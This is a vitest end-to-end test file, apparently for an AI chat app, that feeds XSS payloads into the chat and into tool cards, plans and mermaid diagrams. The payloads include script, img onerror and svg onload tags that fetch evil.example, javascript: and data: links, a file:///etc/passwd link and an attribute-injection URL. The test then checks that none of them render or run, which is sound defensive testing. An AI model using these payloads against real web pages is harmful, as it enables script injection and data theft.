import { afterAll, beforeAll, beforeEach, expect, test } from 'vitest'
import { launchOrvane, type Orvane } from './launch.ts'

let orvane: Orvane
const asked: string[] = []
beforeAll(async () => {
  orvane = await launchOrvane()
  orvane.page.on('request', (request) => asked.push(request.url()))
})
afterAll(() => orvane?.kill())
beforeEach(() => orvane.page.getByRole('button', { name: 'New chat' }).first().click())

const RUNS = "window.stolen = true; fetch('https://evil.example/')"
const MARKUP = [
  `<img src="https://evil.example/pixel" onerror="${RUNS}">`,
  `<script>${RUNS}</script>`,
  '<style>* { display: none }</style>',
  '<iframe src="https://evil.example"></iframe>',
  `<svg onload="${RUNS}"></svg>`,
  '<form action="https://evil.example"><input name="key"></form>',
]
const REPLY = [
  ...MARKUP,
  `# ${MARKUP[0]}`,
  `- ${MARKUP[1]}`,
  `| a | ${MARKUP[4]} |\n|---|---|\n| ${MARKUP[0]} | b |`,
  `\`${MARKUP[0]}\` and **${MARKUP[1]}**`,
  `\`\`\`luau\n--</span>${MARKUP[0]}\nprint("</pre>${MARKUP[1]}")\n\`\`\``,
  `\`\`\`${MARKUP[0]}\n{}\n\`\`\``,
  '![picture](https://evil.example/picture.png)',
  `[run](javascript:${RUNS.replaceAll(' ', '')}) [page](data:text/html,<script>1</script>) [file](file:///etc/passwd)`,
  '[docs](https://docs.example/doors"onclick="steal)',
  'The last line of the reply.',
].join('\n\n')

test('whatever the model, the user and the tools write is text and nothing else', async () => {
  const { page, model, bridge } = orvane
  await bridge('connect')
  model.script([{ calls: [{ name: 'mcp__orvane__script_grep', input: { query: MARKUP[0] } }] }, { text: REPLY }])
  await page.getByRole('textbox', { name: 'Message' }).fill(`Look at this: ${MARKUP.join(' ')}`)
  await page.keyboard.press('Enter')
  const log = page.getByRole('log')
  await log.getByText('The last line of the reply.').waitFor()
  // Far above by now, where a click would first have to scroll to.
  await log.getByRole('button', { name: /^Worked/ }).dispatchEvent('click')
  await log.getByText(`for “${MARKUP[0]}”`).waitFor()

  // Written out, letter for letter.
  expect(await log.getByText(MARKUP[2] ?? '').count()).toBeGreaterThan(1)
  await expectNothingOfTheirs()
  const addresses = [
    // A picture is no more than a link that somebody may follow.
    'https://evil.example/picture.png',
    'https://docs.example/doors"onclick="steal',
  ]
  for (const attribute of ['href', 'title']) {
    const found = log.locator('a').evaluateAll((links, name) => links.map((link) => link.getAttribute(name)), attribute)
    expect(await found).toEqual(addresses)
  }
})

test('a card shows what it asks for as text, and a plan only draws its diagrams', async () => {
  const { page, model } = orvane
  const markup = MARKUP.join(' ')
  const call = (name: string, input: Record<string, unknown>) => ({ calls: [{ name: `mcp__orvane${name}`, input }] })
  const option = (id: string) => ({ id, label: `${id} ${markup}` })
  const diagram = `flowchart LR
  A["${MARKUP[0]?.replaceAll('"', "'")}"] --> B[Vault]
  C@{ img: "https://evil.example/seen.png", label: "Seen", w: 60, h: 60 } --> B
  click B href "https://evil.example/" _self`
  model.script([
    call('__ask_question', { questions: [{ id: 'q', prompt: markup, options: [option('Yes'), option('No')] }] }),
    call('__execute_luau', { code: `-- ${markup}`, description: markup }),
    call('__enter_plan_mode', { reason: MARKUP[1] }),
    call('_plan__propose_plan', {
      plan_summary: `Vault ${markup}`,
      plan_description: markup,
      plan_body: `${markup}\n\n\`\`\`mermaid\n${diagram}\n\`\`\``,
      plan_steps: [markup, 'Last step'],
    }),
  ])
  await page.getByRole('textbox', { name: 'Message' }).fill('Build a vault')
  await page.keyboard.press('Enter')
  const answer = async (card: string, button: string | RegExp) => {
    const region = page.getByRole('region', { name: card, exact: true })
    await region
      .getByText(MARKUP[1] ?? '')
      .first()
      .waitFor()
    await expectNothingOfTheirs()
    await region.getByRole('button', { name: button }).first().click()
  }
  await answer('Questions', 'Skip')
  await answer('Review Luau code', 'Reject')
  await answer('Switching to plan mode', 'Switch now')
  await answer('Created plan', 'View Plan')

  const drawing = page.getByRole('region', { name: 'Plan', exact: true }).locator('svg[id^=plan-mermaid]')
  await drawing.getByText('Vault').waitFor()
  expect(await drawing.locator('a').evaluateAll((links) => links.map((link) => link.getAttribute('target')))).toEqual([
    '_blank',
  ])
  await expectNothingOfTheirs()
})

/** No element of theirs anywhere in the window, nothing run and nothing asked of their server. */
async function expectNothingOfTheirs() {
  const theirs = 'img, image, script:not([src]), style, iframe, form, input[name=key], [onerror], [onload], [onclick]'
  // The composer's glow brings style sheets of its own.
  const found = await orvane.page.locator('#root').locator(theirs).allTextContents()
  expect(found.filter((text) => !text.startsWith('@property --beam-'))).toEqual([])
  expect(await orvane.page.evaluate('window.stolen')).toBeUndefined()
  expect(asked.filter((url) => url.includes('evil'))).toEqual([])
}
